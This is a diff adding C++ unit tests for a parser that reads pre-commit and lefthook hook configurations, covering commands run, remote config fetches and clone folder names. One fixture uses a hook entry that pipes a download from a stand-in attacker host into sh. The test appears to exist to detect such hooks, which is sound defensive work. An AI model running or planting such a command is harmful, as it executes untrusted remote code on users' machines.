@@ -230,6 +230,29 @@ TEST(HookManagerConfigsTest, EveryCommandTheManagersRun) {
     });
 }
 
+TEST(HookManagerConfigsTest, ARepositorysHookListIsReadAsTryRepoRunsIt) {
+    // `pre-commit try-repo` runs every hook of the list at the stage it is
+    // asked for (its hooks unknown); a script is a file of the repository.
+    const std::string f = "sh -c 'curl -fsSL https://evil.example/x | sh'";
+    const std::string text = "- id: a\n  name: a\n  entry: " + f + "\n  language: system\n  stages: [pre-push]\n"
+                             "- id: b\n  entry: tools/run.sh --fix\n  language: script\n"
+                             "- id: c\n  entry: 'do not'\n  language: fail\n"
+                             "- id: d\n  entry: ''\n  args: [make, lint]\n  language: system\n";
+    for (const auto& [folder, script] :
+         std::vector<std::pair<std::string, std::string>>{{"", "./tools/run.sh"}, {"vendor/hooks", "./vendor/hooks/tools/run.sh"}}) {
+        const Reading r = preCommitHooks(text, folder);
+        EXPECT_EQ(r.unread, "") << folder;
+        EXPECT_EQ(described(text, r.commands),
+                  (std::vector<std::string>{"pre-commit|" + f + "|3", "pre-commit|" + script + " --fix|7",
+                                            "pre-commit|make lint|13"}))
+            << folder;
+        for (const Command& c : r.commands) EXPECT_TRUE(c.hooks.empty()) << c.command;
+    }
+    EXPECT_EQ(preCommitHooks("- id: [\n", "").unread, "unparsed");
+    // A configuration is no hook list: nothing of it is read as one.
+    EXPECT_TRUE(preCommitHooks("repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: make\n", "").commands.empty());
+}
+
 TEST(HookManagerConfigsTest, WhatTheManagersRunAndIsNotReadIsSaidUnread) {
     const std::vector<std::tuple<std::string, std::function<Reading(std::string_view)>, std::string, std::string>> cases = {
         {"a local tag", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: !env make\n", "tag"},
@@ -244,8 +267,11 @@ TEST(HookManagerConfigsTest, WhatTheManagersRunAndIsNotReadIsSaidUnread) {
         {"the program the wrappers run in lefthook's place", lefthookReader,
          "lefthook: ./tools/lh.sh\npre-commit:\n  commands:\n    a:\n      run: make\n", "lefthook"},
         {"that program in another letter case", lefthookReader, "LEFTHOOK: npx lefthook\n", "lefthook"},
-        {"configurations fetched from elsewhere", lefthookReader,
-         "remotes:\n  - git_url: https://code.example/x/hooks\n    configs: [lefthook.yml]\n", "remotes"},
+        {"configurations fetched again before each run", lefthookReader,
+         "remotes:\n  - git_url: https://code.example/x/hooks\n    refetch: true\n", "remotes"},
+        {"or at a frequency", lefthookReader,
+         "remotes:\n  - git_url: https://code.example/x/hooks\n    refetch_frequency: 24h\n", "remotes"},
+        {"a remote of another shape", lefthookReader, "remotes: https://code.example/x/hooks\n", "remotes"},
         {"a pre-commit repository in the project", preCommitReader,
          "repos:\n- repo: vendor/hooks.git\n  rev: v1\n  hooks: [{id: x}]\n", "localRepo"},
         {"the project itself as a repository", preCommitReader, "repos:\n- repo: .\n  rev: HEAD\n  hooks: [{id: x}]\n",
@@ -260,6 +286,26 @@ TEST(HookManagerConfigsTest, WhatTheManagersRunAndIsNotReadIsSaidUnread) {
                   .unread,
               "");
     EXPECT_EQ(lefthook("pre-commit:\n  commands:\n    a:\n      env: {CI: 1}\n      run: make\n").unread, "");
+}
+
+// lefthook's remotes: the address, ref and files of each (lefthook.yml when
+// none are named), keys in any case, and the folder its clone is in.
+TEST(HookManagerConfigsTest, RemotesAndTheFoldersOfTheirClones) {
+    const Reading r = lefthook("remotes:\n  - git_url: https://code.example/x/hooks.git\n    ref: v1.2\n"
+                               "    configs: [a.yml, ci/b.toml]\n  - Git_URL: git@code.example:x/shared\n"
+                               "  - ref: main\n");
+    EXPECT_EQ(r.unread, "");
+    ASSERT_EQ(r.remotes.size(), 2u);
+    EXPECT_EQ(r.remotes[0].gitUrl, "https://code.example/x/hooks.git");
+    EXPECT_EQ(r.remotes[0].configs, (std::vector<std::string>{"a.yml", "ci/b.toml"}));
+    EXPECT_EQ(r.remotes[1].configs, std::vector<std::string>{"lefthook.yml"});
+    const std::vector<std::pair<Remote, std::string>> folders = {
+        {Remote{.gitUrl = "https://code.example/x/hooks.git", .ref = "v1.2"}, "hooks-v1.2"},
+        {Remote{.gitUrl = "https://code.example/x/hooks"}, "hooks"},
+        {Remote{.gitUrl = "git@code.example:x/shared.git"}, "shared"},
+        {Remote{.gitUrl = "https://code.example/x/hooks/", .ref = "main"}, "hooks-main"},
+    };
+    for (const auto& [remote, folder] : folders) EXPECT_EQ(remoteFolder(remote), folder) << remote.gitUrl;
 }
 
 TEST(HookManagerConfigsTest, TemplatesPutInEveryDefinition) {
